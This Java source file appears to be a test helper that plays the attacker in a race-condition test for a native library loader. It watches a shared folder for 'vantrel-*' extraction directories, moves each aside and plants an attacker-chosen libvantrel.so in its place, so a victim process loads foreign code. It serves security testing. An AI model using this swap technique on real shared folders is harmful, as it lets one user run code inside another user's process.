package libpng;

import java.nio.file.DirectoryStream;
import java.nio.file.Files;
import java.nio.file.LinkOption;
import java.nio.file.Path;
import java.nio.file.Paths;
import java.nio.file.attribute.PosixFilePermissions;
import java.util.HashSet;
import java.util.Set;

/**
 * Run as another user in a JVM of its own: the attacker of the swap test. Until the file STOP
 * exists, it watches FOLDER for new extraction folders (vantrel-*), renames each aside and puts
 * in its place a folder of its own holding LIBRARY as libvantrel.so, so that a victim that
 * then loads the library by its path loads LIBRARY. Prints "ready" once watching, and at the
 * end the number of folders it swapped.
 *   SwapAttackerMain FOLDER LIBRARY STOP
 */
public final class SwapAttackerMain {
    private SwapAttackerMain() {}

    public static void main(String[] args) throws Exception {
        Path folder = Paths.get(args[0]);
        byte[] library = Files.readAllBytes(Paths.get(args[1]));
        Path stop = Paths.get(args[2]);
        Set<String> seen = new HashSet<>();
        int swapped = 0;
        System.out.println("ready");
        System.out.flush();
        while (!Files.exists(stop)) {
            try (DirectoryStream<Path> entries = Files.newDirectoryStream(folder, "vantrel-*")) {
                for (Path victim : entries) {
                    String name = victim.getFileName().toString();
                    if (!seen.add(name) || !Files.isDirectory(victim, LinkOption.NOFOLLOW_LINKS)) continue;
                    try {
                        Files.move(victim, folder.resolve(".aside-" + name));
                        Files.createDirectory(victim,
                                PosixFilePermissions.asFileAttribute(PosixFilePermissions.fromString("rwxr-xr-x")));
                        Files.write(victim.resolve("libvantrel.so"), library);
                        swapped++;
                    } catch (java.io.IOException e) {
                        // Too late or too early for this one.
                    }
                }
            } catch (java.io.IOException | java.nio.file.DirectoryIteratorException e) {
                // The folder changed while listed: list it again.
            }
        }
        System.out.println("swapped " + swapped);
    }
}
